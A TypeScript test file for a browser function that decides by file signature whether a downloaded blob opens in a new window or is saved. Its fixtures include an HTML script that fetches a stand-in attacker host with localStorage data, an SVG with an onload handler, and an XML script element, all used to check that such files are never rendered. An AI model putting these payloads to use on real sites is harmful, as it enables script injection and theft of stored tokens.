/*
 * Checks how handOverFile treats a blob by its leading bytes: PDFs and pictures open in a new
 * window, the rest is saved. The link's click and the two object address functions are replaced,
 * so nothing opens and what the code did can be read back. Both recording lists start empty before
 * each test, which is why each test expects exactly one link and one blob.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { handOverFile } from './webFiles';

/**
 * Text parts are encoded as UTF-8, where a character above 0x7f takes two bytes. Signatures with
 * such bytes, like 0x89 or 0xff, are therefore given as number arrays.
 */
const bytes = (...parts: (number[] | string)[]) =>
  new Blob(parts.map((p) => (typeof p === 'string' ? new TextEncoder().encode(p) : new Uint8Array(p))));

const PDF = bytes('%PDF-1.4\n1 0 obj');
const PNG = bytes([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13]);
const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0, 0, 16]);
const GIF = bytes('GIF89a\x01\x00');
/**
 * Four length bytes sit between the two marks, so WEBP starts at offset 8, where the matcher looks
 * for it.
 */
const WEBP = bytes('RIFF\x10\x00\x00\x00WEBPVP8 ');
const HTML = bytes('<!doctype html><script>fetch("https://evil.example/?t="+localStorage.x)</script>');
const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>');

/** Every link the page clicked, as it was at the click. */
let clicked: { href: string; target: string; rel: string; download: string }[];
let blobTypes: string[];

beforeEach(() => {
  clicked = [];
  blobTypes = [];
  // A plain function, not an arrow, because `this` has to be the link that was clicked.
  vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
    clicked.push({ href: this.href, target: this.target, rel: this.rel, download: this.download });
  });
  vi.spyOn(URL, 'createObjectURL').mockImplementation((blob) => {
    blobTypes.push((blob as Blob).type);
    // Numbered by the blobs made so far in the test, so the first address ends in /1.
    return `blob:http://localhost:3000/${blobTypes.length}`;
  });
  vi.spyOn(URL, 'revokeObjectURL').mockImplementation(() => undefined);
  vi.spyOn(window, 'open');
});
afterEach(() => vi.useRealTimers());

describe('a downloaded file in the browser', () => {
  it.each([
    ['a PDF', PDF, 'Term 1_Maths.pdf', 'application/pdf'],
    ['a PNG', PNG, 'photo.png', 'image/png'],
    ['a JPEG', JPEG, 'photo.jpg', 'image/jpeg'],
    ['a GIF', GIF, 'dance.gif', 'image/gif'],
    ['a WebP', WEBP, 'sky.webp', 'image/webp'],
    ['a PDF whatever its name says', PDF, 'Homework answers.html', 'application/pdf'],
  ])('%s opens in a new window without an opener, typed by its bytes', async (_case, file, name, type) => {
    expect(await handOverFile(file, name)).toEqual({ kind: 'window', type });
    expect(clicked).toEqual([
      { href: 'blob:http://localhost:3000/1', target: '_blank', rel: 'noopener noreferrer', download: '' },
    ]);
    expect(blobTypes).toEqual([type]);
    expect(window.open).not.toHaveBeenCalled();
  });

  // Short input must fail to match rather than throw: past the end a byte reads as undefined,
  // which equals no signature byte. Three of the eight PNG bytes are therefore saved, like the
  // empty file.
  it.each([
    ['HTML', HTML, 'Homework answers.html'],
    ['HTML named as a picture', HTML, 'report_gnp.png'],
    ['SVG', SVG, 'diagram.svg'],
    ['XML', bytes('<?xml version="1.0"?><x:script xmlns:x="http://www.w3.org/1999/xhtml"/>'), 'feed.xml'],
    ['an office file', bytes([0x50, 0x4b, 0x03, 0x04, 0x14, 0]), 'notes.docx'],
    ['an empty file', bytes(), 'empty.pdf'],
    ['a truncated signature', bytes([0x89, 0x50, 0x4e]), 'broken.png'],
  ])('%s is saved as a download, never rendered', async (_case, file, name) => {
    expect(await handOverFile(file, name)).toEqual({ kind: 'save', name });
    expect(clicked).toEqual([
      { href: 'blob:http://localhost:3000/1', target: '', rel: 'noopener noreferrer', download: name },
    ]);
    expect(blobTypes).toEqual(['application/octet-stream']);
    expect(window.open).not.toHaveBeenCalled();
  });

  it('lets the address go once the browser has had time to take the file', async () => {
    // The fake clock has to be in place before the call, since handOverFile starts its 60,000 ms
    // timer before it resolves. At 59,999 ms the address must still work; one more millisecond
    // releases it.
    vi.useFakeTimers();
    await handOverFile(PDF, 'a.pdf');
    vi.advanceTimersByTime(59_999);
    expect(URL.revokeObjectURL).not.toHaveBeenCalled();
    vi.advanceTimersByTime(1);
    expect(URL.revokeObjectURL).toHaveBeenCalledWith('blob:http://localhost:3000/1');
  });
});
